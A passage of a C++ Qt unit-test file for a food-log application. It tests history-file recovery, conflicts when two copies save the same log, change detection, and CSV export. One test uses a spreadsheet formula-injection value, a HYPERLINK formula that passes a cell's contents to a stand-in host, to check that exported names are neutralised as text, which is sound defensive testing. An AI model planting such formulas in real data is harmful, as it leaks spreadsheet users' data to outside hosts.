    const QString log = dir + "/log.upf";
    auto doc = makeDocument();
    const CFoodInfo archived = food("Beef", kCutoff - 4);
    add(*doc, food("Salmon", kNow.m_dt));
    QVERIFY(doc->DoSave(log.toStdString()));
    writeFile(historyOf(log), damaged);
    if (aged)
        add(*doc, archived);
    const QString target = saveAs ? dir + "/copy.upf" : log;

    QVERIFY(doc->DoSave(target.toStdString()));
    QCOMPARE(readFile(target), logBytes(*doc));
    const QString kept = saveAs ? historyOf(log) : dir + "/log.history.damaged.csv";
    QCOMPARE(m_messages,
             QStringList{"The history \"" + historyOf(log) + "\" was damaged (" + fault
                         + "). Every line of it that could be read is in the new history \"" + historyOf(target)
                         + "\"; the damaged file is kept as \"" + kept + "\"."});
    QCOMPARE(readFile(kept), damaged);
    std::vector<CFoodInfo> expected;
    if (damaged.contains("Pork"))
        expected.push_back(food("Pork", kCutoff - 9));
    if (aged)
        expected.push_back(archived);
    QCOMPARE(readFile(historyOf(target)), historyBytes(expected));
    // Told once: the next save finds a history that reads whole.
    m_messages.clear();
    QVERIFY(doc->DoFileSave());
    QCOMPARE(m_messages, QStringList());
}

// A food name a spreadsheet would run as a formula is exported as text that
// it shows, and reads back to the entry's exact bytes; so does the history.
void TestLogHistory::formulaNamesExportAsText()
{
    auto doc = makeDocument();
    const CFoodInfo link("=HYPERLINK(\"http://x.test/?\"&A2;\"x\")", "@Deli", COleDateTime(kCutoff - 3), 1.0, 5.0);
    const CFoodInfo quoted("'=1+1", "Meat", COleDateTime(kNow), 1.0, 5.0);
    add(*doc, link);
    add(*doc, quoted);
    const QString log = path("formulas.upf");
    QVERIFY(doc->DoSave(log.toStdString()));
    const QString out = path("formulas.csv");
    QVERIFY(doc->historyKeeper().exportCsv(out.toStdString()));
    const QByteArray exported = readFile(out);
    QVERIFY(exported.contains(",\"'@Deli\",\"'=HYPERLINK(\"\"http://x.test/?\"\"&A2;\"\"x\"\")\","));
    QVERIFY(exported.contains(",Meat,\"''=1+1\","));
    QVERIFY(readFile(historyOf(log)).contains(",\"'@Deli\",\"'=HYPERLINK("));
    const History rows = History::parse(exported.toStdString());
    QCOMPARE(rows.size(), std::size_t(2));
    History expected;
    expected.append(link);
    expected.append(quoted);
    for (std::size_t i = 0; i < rows.size(); ++i)
        QVERIFY(sameRecord(rows[i], expected[i]));
}

// Two copies on one log: the one that read it earlier asks before it writes
// over what the other saved since, and says what would be lost; so does a
// log whose history was edited by hand under it.
void TestLogHistory::twoCopiesOnOneLog()
{
    const QString log = path("two-copies.upf");
    auto first = makeDocument();
    add(*first, food("Beef", kCutoff - 4));
    add(*first, food("Salmon", kNow.m_dt - 1));
    QVERIFY(first->DoSave(log.toStdString()));
    auto second = makeDocument();
    QVERIFY(second->OnOpenDocument(log.toStdString()));
    add(*first, food("Pork", kNow.m_dt));
    // The second copy adds an entry and saves; saving itself again asks nothing.
    add(*second, food("Egg", kNow.m_dt));
    QVERIFY(second->DoFileSave());
    second->ReplaceEntry(0, CFoodInfo("Egg", "Dairy", COleDateTime(kNow), 2.0, 12.0));
    QVERIFY(second->DoFileSave());
    QCOMPARE(m_messages, QStringList());
    const QByteArray secondLog = readFile(log);

    m_answers << IDNO;
    QVERIFY(!first->DoFileSave());
    QCOMPARE(m_messages,
             QStringList{"\"" + log
                         + "\" has changed on disk since this window opened or saved it, perhaps in another copy of "
                           "Voskel: saving writes this window's log over it, and what was saved there since would be "
                           "lost. Entries saved there that this window does not hold: 1. Save anyway?"});
    QCOMPARE(readFile(log), secondLog);
    m_messages.clear();
    m_answers << IDYES;
    QVERIFY(first->DoFileSave());
    QCOMPARE(m_messages.size(), 1);
    QCOMPARE(readFile(log), logBytes(*first));

    // The archived entry's line taken out of the history by hand.
    const QByteArray edited = QByteArray(History::kHeading.data()) + "\r\n";
    writeFile(historyOf(log), edited);
    add(*first, food("Cod", kNow.m_dt));
    m_messages.clear();
    m_answers << IDNO;
    QVERIFY(!first->DoFileSave());
    QCOMPARE(m_messages,
             QStringList{"The history \"" + historyOf(log)
                         + "\" has changed on disk since this window read or saved it: archived entries deleted or "
                           "changed there would come back as this window holds them (1 of them). Save anyway?"});
    QCOMPARE(readFile(historyOf(log)), edited);
}
QTEST_MAIN(TestLogHistory)

// The history a view shows is read again whenever the file is not the one
// read: also when a write keeps its size and puts its modification time back
// (the change time moved), or another file of that size and time is renamed
// into its place (another inode).
// A history written over in place with bytes of the same length, its
// modification time put back: only its change time tells. A save that
// carries nothing new into it still reads it again.
void TestLogHistory::historyTouchedSinceIsReadAgain_data()
{
    QTest::addColumn<QByteArray>("from");
    QTest::addColumn<QByteArray>("to");
    QTest::addColumn<QByteArray>("history");
    QTest::addColumn<bool>("damaged");
    const CFoodInfo archived = food("Beef", kCutoff - 3);
    const CFoodInfo other = food("Pork", kCutoff - 3);
    QTest::newRow("an archived entry changed into another")
        << QByteArray("Beef") << QByteArray("Pork") << historyBytes({archived, other}) << false;
    QTest::newRow("damaged") << QByteArray(",1,22.5,") << QByteArray(",x,22.5,") << historyBytes({archived}) << true;
}

void TestLogHistory::historyTouchedSinceIsReadAgain()
{
    QFETCH(QByteArray, from);
    QFETCH(QByteArray, to);
    QFETCH(QByteArray, history);
    QFETCH(bool, damaged);
    auto doc = makeDocument();
    add(*doc, food("Beef", kCutoff - 3));
    add(*doc, food("Salmon", kNow.m_dt));
    const QString log = path("touched.upf");
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QVERIFY(doc->OnSaveDocument(log.toStdString()));

    const QByteArray name = QFile::encodeName(historyOf(log));
    struct stat before {};
    QCOMPARE(::stat(name.constData(), &before), 0);
    QByteArray bytes = readFile(historyOf(log));
    QVERIFY(bytes.contains(from));
    bytes.replace(from, to);
    const int fd = ::open(name.constData(), O_WRONLY);
    QVERIFY(fd >= 0);
    QCOMPARE(::pwrite(fd, bytes.constData(), std::size_t(bytes.size()), 0), ssize_t(bytes.size()));
    const struct timespec times[2] = {before.st_atim, before.st_mtim};
    QCOMPARE(::futimens(fd, times), 0);
    QCOMPARE(::close(fd), 0);
    struct stat after {};
    QCOMPARE(::stat(name.constData(), &after), 0);
    QCOMPARE(after.st_ino, before.st_ino);
    QCOMPARE(after.st_size, before.st_size);
    QCOMPARE(after.st_mtim.tv_nsec, before.st_mtim.tv_nsec);

    m_messages.clear();
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)), history);
    QCOMPARE(m_messages.size(), damaged ? 1 : 0);
    if (damaged)
        QVERIFY(m_messages.front().startsWith("The history \"" + historyOf(log) + "\" was damaged"));
}

// A record of the history dated after the cutoff, as another copy with its
// clock ahead leaves one: once the log holds the same entry in its own file,
// the next save takes it out of the history, as a save after opening does.
void TestLogHistory::recordTheLogFileKeepsLeavesTheHistory()
{
    const CFoodInfo ahead = food("Beef", kNow.m_dt - 10);
    const QString log = path("ahead.upf");
    {
        auto doc = makeDocument();
        add(*doc, food("Salmon", kCutoff - 3));
        QVERIFY(doc->OnSaveDocument(log.toStdString()));
    }
    writeFile(historyOf(log), historyBytes({food("Salmon", kCutoff - 3), ahead}));
    auto doc = makeDocument();
    QVERIFY(doc->OnOpenDocument(log.toStdString()));
    doc->AddEntry(ahead);
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)), historyBytes({food("Salmon", kCutoff - 3), ahead}));
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)), historyBytes({food("Salmon", kCutoff - 3)}));
    auto reopened = makeDocument();
    QVERIFY(reopened->OnOpenDocument(log.toStdString()));
    QVERIFY(reopened->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)), historyBytes({food("Salmon", kCutoff - 3)}));
}

void TestLogHistory::knownHistoryReadsAgainWhenTheFileChanged_data()
{
    QTest::addColumn<QString>("change");
    QTest::addColumn<bool>("readAgain");
    QTest::addColumn<int>("records");
    QTest::newRow("untouched") << "none" << false << 1;
    QTest::newRow("same size, time put back") << "rewrite" << true << 1;
    QTest::newRow("another file renamed into place") << "rename" << true << 1;
    QTest::newRow("removed") << "remove" << true << 0;
    QTest::newRow("a folder in its place") << "folder" << true << 0;
}

void TestLogHistory::knownHistoryReadsAgainWhenTheFileChanged()
{
    QFETCH(QString, change);
    QFETCH(bool, readAgain);
    QFETCH(int, records);
    const CString file = path(QStringLiteral("known.history.csv")).toStdString();
    QFile::remove(toQString(file));
    History history;
    history.append(food("Beef 3oz", kCutoff - 2.0));
    writeHistoryFile(file, history);
    KnownHistory known;
    QVERIFY(known.take(file));
    QCOMPARE(known.history().size(), std::size_t(1));
    QVERIFY(known.isCurrent(file));

    struct stat before {};
    QCOMPARE(::stat(file.c_str(), &before), 0);
    const timespec times[2] = {before.st_atim, before.st_mtim};
    History other;
    other.append(food("Pork 3oz", kCutoff - 2.0));
    QCOMPARE(other.bytes().size(), history.bytes().size());
    if (change == "rewrite") {
        // A change within the clock tick of the last one keeps the change
        // time: wait until the file system's clock has passed it.
        const auto after = [&before] {
            timespec now{};
            ::clock_gettime(CLOCK_REALTIME_COARSE, &now);
            return now.tv_sec > before.st_ctim.tv_sec
                || (now.tv_sec == before.st_ctim.tv_sec && now.tv_nsec > before.st_ctim.tv_nsec);
        };
        QTRY_VERIFY_WITH_TIMEOUT(after(), 10000);
        const int fd = ::open(file.c_str(), O_WRONLY);
        QVERIFY(fd >= 0);
        const std::string bytes = other.bytes();
        QCOMPARE(::write(fd, bytes.data(), bytes.size()), ssize_t(bytes.size()));
        QCOMPARE(::futimens(fd, times), 0);
        ::close(fd);
    } else if (change == "rename") {
        const CString next = file + ".next";
        writeHistoryFile(next, other);
        QCOMPARE(::utimensat(AT_FDCWD, next.c_str(), times, 0), 0);
        QCOMPARE(::rename(next.c_str(), file.c_str()), 0);
    } else if (change == "remove") {
        QVERIFY(QFile::remove(toQString(file)));
    } else if (change == "folder") {
        QVERIFY(QFile::remove(toQString(file)));
        QVERIFY(QDir().mkdir(toQString(file)));
    }
    QCOMPARE(known.isCurrent(file), !readAgain);
    QCOMPARE(known.take(file), readAgain);
    QCOMPARE(known.history().size(), std::size_t(records));
    if (change == "rewrite" || change == "rename")
        QCOMPARE(known.history()[0].foodName, std::string_view("Pork 3oz"));
    QCOMPARE(known.readError().empty(), change != "folder");
    QVERIFY(!known.take(file));
    if (change == "folder")
        QVERIFY(QDir().rmdir(toQString(file)));
}

#include "tst_loghistory.moc"
